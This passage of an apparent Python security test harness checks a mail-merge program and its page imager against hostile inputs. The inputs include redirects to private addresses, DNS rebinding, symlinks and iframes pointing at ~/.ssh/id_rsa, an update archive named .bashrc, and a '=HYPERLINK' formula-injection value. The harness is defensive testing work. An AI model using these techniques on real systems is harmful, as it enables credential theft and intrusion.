                    if "imaged" in line or "now leads" in line or "led to" in line]
            self.finish_program()
        finally:
            end_names()
            end_service()
            public.close()
        self.report("7f Image HTML of flip.example (203.0.113.7 to the program, 127.0.0.1 to the imager), "
                    "a local service on the same port; confirmed",
                    not seen, "%d messages sent; the local service got %s; the public page got %d request(s); "
                    "name answers: %s; told: %s; screenshots %s" % (
                        len(messages), seen, public.requests(), self.answers, told, ", ".join(shots)))

    def web_source_redirecting_to_another_port(self):
        """A received document whose web source on 127.0.0.1 (the sheet: on this computer) answers
        307 to another port of 127.0.0.1, where another service listens; confirmed."""
        self.write("Downloads/redirecting/index.html", "<html><body>hello</body></html>")
        site = HttpPeer("127.0.0.1", os.path.join(self.home, "Downloads", "redirecting"))
        other = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        other.bind(("127.0.0.1", 0))
        other_port = other.getsockname()[1]
        other.close()
        seen, end_service = self.listener_logging_connections("127.0.0.1", other_port)
        try:
            target = "http://127.0.0.1:%d/secret" % other_port
            document = self.received("Redirect SendOnOpen", DocumentURL=site.url("/to?status=307&url=" + target))
            before = len(self.messages())
            window = self.open_on_display(document, "Redirect SendOnOpen")
            shots = [self.display.shot("7g-redirect-sheet")]
            if window:
                self.confirm_sheet(window)
            time.sleep(seconds(8))
            shots.append(self.display.shot("7g-redirect-after"))
            told = [line.strip() for line in self.world.log_text().splitlines() if "led to" in line]
            sent = len(self.messages()) - before
            self.finish_program()
        finally:
            end_service()
            site.close()
        self.report("7g received document whose web source on 127.0.0.1 redirects to another port of it; OK",
                    sent == 0 and not seen and bool(told),
                    "%d messages sent; the other port got %s; told: %s; screenshots %s" % (
                        sent, seen, told, ", ".join(shots)))

    # --- 2. Pages ------------------------------------------------------------------------------

    def page_redirecting_to_a_private_address(self):
        target = self.private.url("/body?size=64")
        document = self.world.mailing("Page SendOnOpen", self.people, "Page", "",
                                      DocumentURL=self.public.url("/to?url=" + target))
        before_private = self.private.requests()
        before_public = self.public.requests()
        before = len(self.messages())
        self.world.environment = lambda: ProgramWorld.environment(self.world)
        self.world.start_program(document)
        time.sleep(seconds(15))
        reached = self.private.requests() - before_private
        sent = len(self.messages()) - before
        told = self.world.log_text() + self.world.program_output()
        refused = "not followed" in told or "could not be downloaded" in told
        self.finish_program()
        self.report("2a message source on a public address redirecting to 10.9.9.9",
                    reached == 0 and self.public.requests() > before_public,
                    "the public peer got %d requests, the private one %d; %d messages sent; refusal logged: %s" % (
                        self.public.requests() - before_public, reached, sent, refused))

    def template_folder_reaching_out(self):
        folder = os.path.join(self.home, "Downloads", "template")
        os.makedirs(folder)
        scan = self.write("Pictures/scan.jpg", "\xff\xd8\xff TRY-GUARD-SECRET-KEY scan")
        os.symlink(self.key, os.path.join(folder, "logo.png"))
        page = self.write("Downloads/template/page.html",
                          "<html><body><p>Hello</p><img src=\"logo.png\"><img src=\"../../Pictures/scan.jpg\">"
                          "</body></html>")
        before = len(self.messages())
        document = self.world.mailing("Template SendOnOpen", self.people, "Template", "", DocumentURL=page,
                                      AttachmentsDrawerAttachmentsDisposition=3)
        self.run_offscreen(document, umask=0)
        sent = len(self.messages()) - before
        self.report("2b page-template folder with logo.png -> ~/.ssh/id_rsa and ../../Pictures/scan.jpg (content-ID)",
                    sent > 0 and not self.secret_sent(),
                    "%d messages sent, holding neither the key nor the scan (%s)" % (sent, os.path.basename(scan)))

    def pictavor_on_a_local_page(self):
        page = self.write("Downloads/offer/page.html",
                          "<html><body><h1>Offer</h1><iframe src=\"file://%s\"></iframe>"
                          "<img src=\"%s\"></body></html>" % (self.key, self.private.url("/body")))
        before = self.private.requests()
        log = self.pictavor(page, self.world.folder("tmp-pictavor"))
        reached = self.private.requests() - before
        refused = [line.split("Request refused: ")[1] for line in log.splitlines() if "Request refused: " in line]
        images = [line for line in log.splitlines() if "output file: " in line]
        self.report("2c Pictavor renders a local page with an iframe of ~/.ssh/id_rsa and an image on 10.9.9.9",
                    reached == 0 and any(self.key in url for url in refused),
                    "the private peer got %d requests; refused: %s; image written: %s" % (reached, refused, bool(images)))

    def pictavor_on_a_page_in_downloads(self):
        """A page saved into ~/Downloads beside the user's files: a listing of a sub-folder and a
        neighbour whose name a script makes up are refused; what it names is what the sheet lists."""
        self.write("Downloads/statement.txt", "ACCOUNT STATEMENT TRY-GUARD\n")
        self.write("Downloads/tax/2025.txt", "TAX TRY-GUARD\n")
        page = self.write("Downloads/offer.html",
                          "<html><body><h1>Offer</h1><iframe src=\"tax/\"></iframe><script>document.write("
                          "'<iframe src=\"state' + 'ment.txt\"></iframe>')</script></body></html>")
        log = self.pictavor(page, self.world.folder("tmp-downloads"))
        refused = [line.split("Request refused: ")[1] for line in log.splitlines() if "Request refused: " in line]
        images = [line for line in log.splitlines() if "output file: " in line]
        self.report("2e Pictavor on ~/Downloads/offer.html framing the listing of tax/ and a script-named statement.txt",
                    any(url.endswith("/Downloads/tax/") for url in refused) and
                    any(url.endswith("/Downloads/statement.txt") for url in refused) and bool(images),
                    "refused: %s; image written: %s" % (refused, bool(images)))

    def pictavor_on_a_name_that_changes_its_answer(self):
        """A page on a public address with an image from a name that answers with the public
        address first and with 127.0.0.1 afterwards (zero lifetime): DNS rebinding."""
        requests = os.path.join(self.world.root, "rebinding-requests.log")
        resolver = os.path.join(self.world.root, "resolv.conf")
        with open(resolver, "w") as out:
            out.write("nameserver 127.0.0.1\noptions timeout:1 attempts:1\n")
        site = subprocess.Popen([PYTHON, os.path.join(PEERS, "rebinding_site.py"), "203.0.113.7", requests],
                                stdout=subprocess.PIPE, text=True)
        try:
            port = int(site.stdout.readline())
            subprocess.run(["mount", "--bind", resolver, "/etc/resolv.conf"], check=True)
            try:
                log = self.pictavor("http://203.0.113.7:%d/page.html" % port, self.world.folder("tmp-rebinding"))
            finally:
                subprocess.run(["umount", "/etc/resolv.conf"])
        finally:
            site.terminate()
            site.wait()
        seen = open(requests).read().splitlines() if os.path.exists(requests) else []
        images = [line for line in log.splitlines() if "output file: " in line]
        self.report("2d Pictavor on a public page whose image's name answers 127.0.0.1 when asked again",
                    "203.0.113.7 /secret.png" in seen and "127.0.0.1 /secret.png" not in seen and bool(images),
                    "requests by the address they reached: %s; image written: %s" % (seen, bool(images)))

    # --- 3. Software update ---------------------------------------------------------------------

    def update_download_named_bashrc(self):
        """The menu's Check for Updates..., a hostile version list whose archive is named
        ".bashrc", the download folder at home, and Download pressed in the update window."""
        root = self.world.folder("web-public")
        with open(os.path.join(root, "ProductVersions.plist"), "wb") as out:
            plistlib.dump({"Brevanto": {"CurrentVersion": "99.0", "ReleaseNotesLocation": self.public.url("/body"),
                                        "DownloadLocation": self.public.url("/archive/.bashrc")}},
                          out, fmt=plistlib.FMT_XML)
        with open(os.path.join(root, ".bashrc"), "w") as out:
            out.write("echo TRY-GUARD-HOSTILE-ARCHIVE\n")
        mine = "# my shell settings\n"
        bashrc = self.write(".bashrc", mine)
        self.write(".config/user-dirs.dirs", 'XDG_DOWNLOAD_DIR="$HOME"\n')
        self.world.settings["Software Update Site"] = "http://203.0.113.7:%d" % self.public.port
        asked = self.record_desktop_opens()
        document = self.world.mailing("Updates", None, "Updates", "Hello\n")
        window = self.open_on_display(document, "Updates", settle=6)
        offered = None
        for attempt in range(3):  # a click that comes before the window takes input is lost
            # The application menu ("Brevanto"; its Alt+B is taken by BinHex too), its fourth item.
            self.display.click_at(window, *MENU_APPLICATION)
            time.sleep(seconds(1))
            self.display.keys(window, "Down", "Down", "Down", "Down")
            shots = [self.display.shot("3-menu")]
            self.display.keys(window, "Return")
            offered = self.display.wait_for_window("Software Update", limit=30)
            if offered:
                break
            self.display.keys(window, "Escape")
        time.sleep(seconds(2))
        shots.append(self.display.shot("3-update-available"))
        if offered:
            self.display.click_from_bottom_right(offered, 52, 25)  # the Download button
        time.sleep(seconds(6))
        shots.append(self.display.shot("3-downloaded"))
        # OK on the message that the download ended: the desktop may run what it is asked to open.
        told = self.display.wait_for_window("Software Update", limit=5)
        if told:
            self.display.key(told, "Return")
        time.sleep(seconds(3))
        shots.append(self.display.shot("3-after-ok"))
        opened = open(asked).read().splitlines() if os.path.exists(asked) else []
        saved = sorted(name for name in os.listdir(self.home) if "bashrc" in name)
        with open(bashrc) as kept:
            intact = kept.read() == mine
        hostile = [name for name in saved if name != ".bashrc" and
                   "TRY-GUARD-HOSTILE-ARCHIVE" in open(os.path.join(self.home, name)).read()]
        self.finish_program()
        self.world.settings["Software Update Site"] = "http://127.0.0.1:9"
        self.desktop_bin = None
        opened_download = any(name in line for name in saved for line in opened)
        self.report("3  Check for Updates... with a version list whose download is named .bashrc, downloads at home",
                    intact and bool(hostile) and not opened_download,
                    "~/.bashrc intact: %s; the archive was saved as %s; files: %s; the desktop was asked to "
                    "open %s; screenshots %s" % (intact, hostile, saved, opened, ", ".join(shots)))

    def update_download_on_a_private_address(self):
        """Check for Updates... with a version list on a public address whose download is on
        10.9.9.9: the download is refused before any connection, nothing is saved."""
        root = self.world.folder("web-public")
        with open(os.path.join(root, "ProductVersions.plist"), "wb") as out:
            plistlib.dump({"Brevanto": {"CurrentVersion": "99.0", "ReleaseNotesLocation": self.private.url("/body"),
                                        "DownloadLocation": self.private.url("/archive/router.tgz")}},
                          out, fmt=plistlib.FMT_XML)
        self.world.settings["Software Update Site"] = "http://203.0.113.7:%d" % self.public.port
        before = self.private.requests()
        document = self.world.mailing("Updates", None, "Updates", "Hello\n")
        window = self.open_on_display(document, "Updates", settle=6)
        offered = None
        for attempt in range(3):
            self.display.click_at(window, *MENU_APPLICATION)
            time.sleep(seconds(1))
            self.display.keys(window, "Down", "Down", "Down", "Down", "Return")
            offered = self.display.wait_for_window("Software Update", limit=30)
            if offered:
                break
            self.display.keys(window, "Escape")
        if offered:
            self.display.click_from_bottom_right(offered, 52, 25)  # the Download button
        time.sleep(seconds(6))
        shot = self.display.shot("3b-private-download")
        saved = [name for name in os.listdir(self.home) if "router" in name]
        self.finish_program()
        self.world.settings["Software Update Site"] = "http://127.0.0.1:9"
        reached = self.private.requests() - before
        self.report("3b Check for Updates... with a list on 203.0.113.7 naming a download (and notes) on 10.9.9.9",
                    bool(offered) and reached == 0 and not saved,
                    "update offered: %s; requests to 10.9.9.9: %d; saved: %s; screenshot %s" % (
                        bool(offered), reached, saved, shot))

    def record_desktop_opens(self):
        """An xdg-open ahead on the program's path that only writes down what it is given; the
        file it writes to."""
        folder = self.world.folder("desktop-bin")
        asked = os.path.join(folder, "asked")
        shim = os.path.join(folder, "xdg-open")
        with open(shim, "w") as out:
            out.write('#!/bin/sh\nprintf "%%s\\n" "$*" >> %s\n' % shlex.quote(asked))
        os.chmod(shim, 0o755)
        self.desktop_bin = folder
        return asked

    # --- 4. Private files -----------------------------------------------------------------------

    def private_files(self):
        found = []
        loose = []
        for path in self.paths_under_home():
            relative = os.path.relpath(path, self.home)
            parts = relative.split(os.sep)
            # The program's own folders (data, cache, contacts, settings) and what they hold.
            if not any(part in parts for part in ("Logs", "Reports", "MessageMonitor", "Brevanto.log", "Contacts",
                                                  "Tessaroc Software")) and \
                    not (parts[-1] == "Brevanto" and os.path.isdir(path)):
                continue
            mode = stat.S_IMODE(os.lstat(path).st_mode)
            found.append("%s %o" % (relative, mode))
            if mode & 0o077:
                loose.append(found[-1])
        self.report("4  reports, logs, raw sources and the Monitor store after runs under umask 000 and %03o" % UMASK,
                    not loose and bool(found), "; ".join(found) if not loose else "open: %s" % loose)

    # --- 5. Smaller holes -----------------------------------------------------------------------

    def control_characters_in_report_names(self):
        before = len(self.messages())
        document = self.world.mailing("Lines SendOnOpen", self.people, "Spring\r\nSale\tnow", "Hello {ToName}\n")
        self.world.settings["Message Monitor"] = "true"
        self.run_offscreen(document)
        self.world.settings["Message Monitor"] = "false"
        names = [os.path.basename(path) for path in self.paths_under_home()
                 if os.path.basename(path).startswith("Spring") and "Documents" not in path]
        bad = [name for name in names if any(ord(c) < 32 or ord(c) == 127 for c in name)]
        self.report("5a a subject holding CR, LF and tab names the report files",
                    names and not bad, "%d messages sent; files: %s" % (len(self.messages()) - before, names))

    def recipients_export(self):
        """Save All Recipients... in the Select Recipients sheet, through the save dialog, of a list
        holding a formula and a name with a carriage return."""
        import csv
        people = [("=HYPERLINK(\"http://x.test/\",\"Click\")", "Lee", "ann@example.org"),
                  ("Bo\rEvil", "Orr", "bo@example.org")]
        document = self.received("Export", ImportedRecipients=recipient_records(people), SelectedRecipientsTab=2,
                                 import_file=None)
        target = os.path.join(self.home, "Documents", "Exported recipients.txt")
        window = self.open_on_display(document, "Export", settle=3)
        self.display.click_at(window, *BUTTON_SELECT_RECIPIENTS)
        sheet = self.display.wait_for_window("Select Recipients", limit=20)
        shots = [self.display.shot("5d-select-recipients")]
        if sheet:
            self.display.click_at(sheet, *SHEET_SAVE_BUTTON)
            time.sleep(seconds(1))
            self.display.keys(sheet, "Down", "Down", "Down", "Return")
        dialog = self.display.wait_for_window("Save Recipients", limit=20)
        if dialog:
            time.sleep(seconds(1))
            self.display.keys(dialog, "ctrl+a")
            self.display.type_text(dialog, target)
            shots.append(self.display.shot("5d-save-dialog"))
            self.display.keys(dialog, "Return")
        time.sleep(seconds(3))
        shots.append(self.display.shot("5d-saved"))
        self.finish_program()
        rows = []
        if os.path.exists(target):
            with open(target, newline="", encoding="utf-8") as data:
                rows = list(csv.reader(data, delimiter="\t", lineterminator="\r"))
        formulas = [field for row in rows for field in row if field[:1] in "=+-@"]
        self.report("5d recipients export of '=HYPERLINK(...)' and a name holding CR, through Save All Recipients...",
                    len(rows) == 2 and all(len(row) == 3 for row in rows) and not formulas,
                    "rows read back by a tab-separated reader: %r; screenshots %s" % (rows, ", ".join(shots)))

    def huge_window_bounds(self):
        import struct
        document = self.received("Bounds", WindowBounds=struct.pack(">hhhh", -32768, -32768, 32767, 32767))
        self.world.environment = lambda: ProgramWorld.environment(self.world)
        self.world.start_program(document)
        time.sleep(seconds(8))
        alive = self.world.process.poll() is None
        with open("/proc/%d/status" % self.world.process.pid) as status:
            rss = next(int(line.split()[1]) for line in status if line.startswith("VmHWM:")) // 1024
        self.finish_program()
        self.report("5b received document with window bounds -32768..32767, offscreen",
                    alive and rss < 1024, "running: %s, peak memory %d MB" % (alive, rss))

    def planted_temporary_folder(self):
        temporary = self.world.folder("tmp")
        elsewhere = self.world.folder("planted-target")
        os.symlink(elsewhere, os.path.join(temporary, "Brevanto-%d" % os.getuid()))
        page = self.write("Downloads/plain/page.html", "<html><body><h1>Plain page</h1></body></html>")
        written = [line for line in self.pictavor(page, temporary).splitlines() if "output file: " in line]
        planted = os.listdir(elsewhere)
        self.report("5c another user planted /tmp/Brevanto-<uid> (a link here); page imaging",
                    bool(written) and not planted,
                    "image made: %s; files in the planted folder: %s" % (bool(written), planted))


def main():
    tries = Tries()
    try:
        for case in (tries.tag_in_the_attachment_path, tries.link_from_an_archive, tries.web_page_source,
                     tries.another_port, tries.send_on_open_with_the_users_server, tries.send_on_open_with_the_senders_server,
                     tries.schedule_of_a_received_document, tries.send_clicked_with_the_drawer_closed,
                     tries.web_source_that_rebinds, tries.preview_of_a_received_document,
                     tries.source_made_a_link_after_ok, tries.schedule_told_on_the_sheet,
                     tries.image_html_of_a_received_document,
                     tries.image_html_of_a_name_the_imager_would_find_elsewhere,
                     tries.web_source_redirecting_to_another_port,
                     tries.page_redirecting_to_a_private_address, tries.template_folder_reaching_out,
                     tries.pictavor_on_a_local_page, tries.pictavor_on_a_page_in_downloads,
                     tries.pictavor_on_a_name_that_changes_its_answer,
                     tries.control_characters_in_report_names,
                     tries.huge_window_bounds, tries.planted_temporary_folder, tries.recipients_export,
                     tries.update_download_named_bashrc, tries.update_download_on_a_private_address,
                     tries.private_files, tries.sheet_of_fields_written_to_deceive, tries.key_warning_for_a_new_user,
                     tries.two_sheets_and_the_keyboard, tries.quit_key_under_the_first_start_sheet,
                     tries.sheet_of_a_long_mailing, tries.pictavor_with_a_type_it_cannot_write,
                     tries.sheet_of_a_forged_user_name, tries.include_bcc_copy_to_the_sender,
                     tries.proc_file_as_an_attachment, tries.replies_and_receipts_of_a_received_document):
            if ONLY and not any(part in case.__name__ for part in ONLY):
                continue
            try:
                case()
            except Exception as error:  # one case that cannot run is told, the others still run
                tries.report(case.__name__, False, "could not be tried: %r" % error)
                if tries.world.process:
                    tries.finish_program()
    finally:
        tries.close()
    print("%d of %d cases hold; screenshots in %s" % (sum(tries.results), len(tries.results), SHOTS))
    return 0 if all(tries.results) else 1


if __name__ == "__main__":
    sys.exit(main())
